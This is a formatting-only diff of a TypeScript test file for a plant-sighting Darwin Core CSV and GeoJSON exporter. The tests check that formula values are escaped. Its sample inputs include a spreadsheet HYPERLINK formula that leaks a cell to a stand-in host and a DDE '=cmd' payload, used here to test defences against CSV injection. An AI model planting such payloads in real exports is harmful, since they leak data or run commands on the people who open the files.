@@ -1,7 +1,16 @@
 import { parse } from 'csv-parse/sync';
 import { describe, expect, it } from 'vitest';
-import { DWC_COLUMNS, exportNames, formulaSafe, occurrenceOf, occurrencesCsv, occurrencesGeoJson, rankOf, unFormulaSafe,
-  type ExportedSighting } from './darwinCore';
+import {
+  DWC_COLUMNS,
+  exportNames,
+  formulaSafe,
+  occurrenceOf,
+  occurrencesCsv,
+  occurrencesGeoJson,
+  rankOf,
+  unFormulaSafe,
+  type ExportedSighting,
+} from './darwinCore';
 
 const sighting = (over: Partial<ExportedSighting> = {}): ExportedSighting => ({
   occurrenceID: '5b0f6a9e-3c1d-4e7a-9f2b-1a2b3c4d5e6f',
@@ -51,11 +60,19 @@ describe('Darwin Core occurrences', () => {
 
   it('leaves position, datum and count empty for a sighting without them', () => {
     const r = occurrenceOf(sighting({ latitude: null, longitude: null, uncertainty: null }), WHO);
-    expect([r.decimalLatitude, r.decimalLongitude, r.coordinateUncertaintyInMeters, r.geodeticDatum, r.individualCount]).toEqual(['', '', '', '', '']);
+    expect([r.decimalLatitude, r.decimalLongitude, r.coordinateUncertaintyInMeters, r.geodeticDatum, r.individualCount]).toEqual([
+      '',
+      '',
+      '',
+      '',
+      '',
+    ]);
   });
 
   it.each([
-    ['Draba nivalis', 'species'], ['Silene acaulis subsp. kelbrinensis', 'subspecies'], ['Saxifraga oppositifolia var. alba', 'variety'],
+    ['Draba nivalis', 'species'],
+    ['Silene acaulis subsp. kelbrinensis', 'subspecies'],
+    ['Saxifraga oppositifolia var. alba', 'variety'],
     ['Gentiana verna f. alba Hegi', 'form'],
   ])('takes the rank of %j from its name: %s', (name, rank) => {
     expect(rankOf(name)).toBe(rank);
@@ -63,22 +80,46 @@ describe('Darwin Core occurrences', () => {
 
   it.each([
     ['=HYPERLINK("http://x.invalid/?leak="&A2,"Open")', `'=HYPERLINK("http://x.invalid/?leak="&A2,"Open")`],
-    ['+SUM(1,2)', "'+SUM(1,2)"], ['-2+3', "'-2+3"], ['@SUM(A1)', "'@SUM(A1)"], ['\tx', "'\tx"], ['\rx', "'\rx"],
-    ['Draba nivalis', 'Draba nivalis'], ['x=1', 'x=1'], ['', ''],
+    ['+SUM(1,2)', "'+SUM(1,2)"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\tx', "'\tx"],
+    ['\rx', "'\rx"],
+    ['Draba nivalis', 'Draba nivalis'],
+    ['x=1', 'x=1'],
+    ['', ''],
   ])('a catalogue value %j is written %j, and read back as it was', (value, written) => {
     expect(formulaSafe(value)).toBe(written);
     expect(unFormulaSafe(written)).toBe(value);
   });
 
-  it('writes catalogue names formula-safe and the person\'s own words as typed', () => {
-    const r = occurrenceOf(sighting({ scientificName: '=cmd|" /C calc"!A0', vernacularName: '+SUM(1,2)', family: '@x', remarks: '=1+1', habitat: '-wet' }),
-      { recordedBy: '=me', licence: 'CC-BY-4.0' });
-    expect([r.scientificName, r.vernacularName, r.family, r.occurrenceRemarks, r.habitat, r.recordedBy])
-      .toEqual(['\'=cmd|" /C calc"!A0', "'+SUM(1,2)", "'@x", '=1+1', '-wet', '=me']);
+  it("writes catalogue names formula-safe and the person's own words as typed", () => {
+    const r = occurrenceOf(
+      sighting({ scientificName: '=cmd|" /C calc"!A0', vernacularName: '+SUM(1,2)', family: '@x', remarks: '=1+1', habitat: '-wet' }),
+      { recordedBy: '=me', licence: 'CC-BY-4.0' },
+    );
+    expect([r.scientificName, r.vernacularName, r.family, r.occurrenceRemarks, r.habitat, r.recordedBy]).toEqual([
+      '\'=cmd|" /C calc"!A0',
+      "'+SUM(1,2)",
+      "'@x",
+      '=1+1',
+      '-wet',
+      '=me',
+    ]);
   });
 
   it('reads back from the CSV unchanged, whatever the note holds; the CSV starts with a byte-order mark', () => {
-    const remarks = ['plain', 'with, comma', 'a "quoted" word', 'two\nlines', 'a\ttab', ' leading blank', 'trailing blank ', 'naïve ü — ∅ Ледник 雪', ''];
+    const remarks = [
+      'plain',
+      'with, comma',
+      'a "quoted" word',
+      'two\nlines',
+      'a\ttab',
+      ' leading blank',
+      'trailing blank ',
+      'naïve ü — ∅ Ледник 雪',
+      '',
+    ];
     const records = remarks.map((r, i) => occurrenceOf(sighting({ remarks: r, occurrenceID: `id-${i}` }), WHO));
     const csv = occurrencesCsv(records);
     expect(csv.startsWith('\uFEFF' + DWC_COLUMNS.join(',') + '\r\n')).toBe(true);
@@ -86,20 +127,32 @@ describe('Darwin Core occurrences', () => {
   });
 
   it('writes GeoJSON points longitude first, numbers as numbers, and no geometry where there is no position', () => {
-    const doc = JSON.parse(occurrencesGeoJson([occurrenceOf(sighting({ individualCount: 3 }), WHO),
-      occurrenceOf(sighting({ occurrenceID: 'x', latitude: null, longitude: null, uncertainty: null }), WHO)]));
+    const doc = JSON.parse(
+      occurrencesGeoJson([
+        occurrenceOf(sighting({ individualCount: 3 }), WHO),
+        occurrenceOf(sighting({ occurrenceID: 'x', latitude: null, longitude: null, uncertainty: null }), WHO),
+      ]),
+    );
     expect(doc.type).toBe('FeatureCollection');
     expect(doc.features.map((f: any) => f.geometry)).toEqual([{ type: 'Point', coordinates: [7.954021, 46.520113] }, null]);
     const [p, q] = doc.features.map((f: any) => f.properties);
-    expect([p.decimalLatitude, p.decimalLongitude, p.coordinateUncertaintyInMeters, p.individualCount, p.basisOfRecord])
-      .toEqual([46.520113, 7.954021, 12, 3, 'HumanObservation']);
+    expect([p.decimalLatitude, p.decimalLongitude, p.coordinateUncertaintyInMeters, p.individualCount, p.basisOfRecord]).toEqual([
+      46.520113,
+      7.954021,
+      12,
+      3,
+      'HumanObservation',
+    ]);
     expect([q.decimalLatitude, q.coordinateUncertaintyInMeters, q.individualCount]).toEqual([null, null, null]);
   });
 
   it('names the files by the second of the export, so two of one day keep apart', () => {
     const a = exportNames(new Date(2026, 5, 14, 9, 30, 5));
-    expect(a).toEqual({ csv: 'sylvenna-sightings-2026-06-14-093005.csv', geojson: 'sylvenna-sightings-2026-06-14-093005.geojson',
-      zip: 'sylvenna-sightings-2026-06-14-093005.zip' });
+    expect(a).toEqual({
+      csv: 'sylvenna-sightings-2026-06-14-093005.csv',
+      geojson: 'sylvenna-sightings-2026-06-14-093005.geojson',
+      zip: 'sylvenna-sightings-2026-06-14-093005.zip',
+    });
     expect(exportNames(new Date(2026, 5, 14, 17, 2, 0)).zip).not.toBe(a.zip);
   });
 });
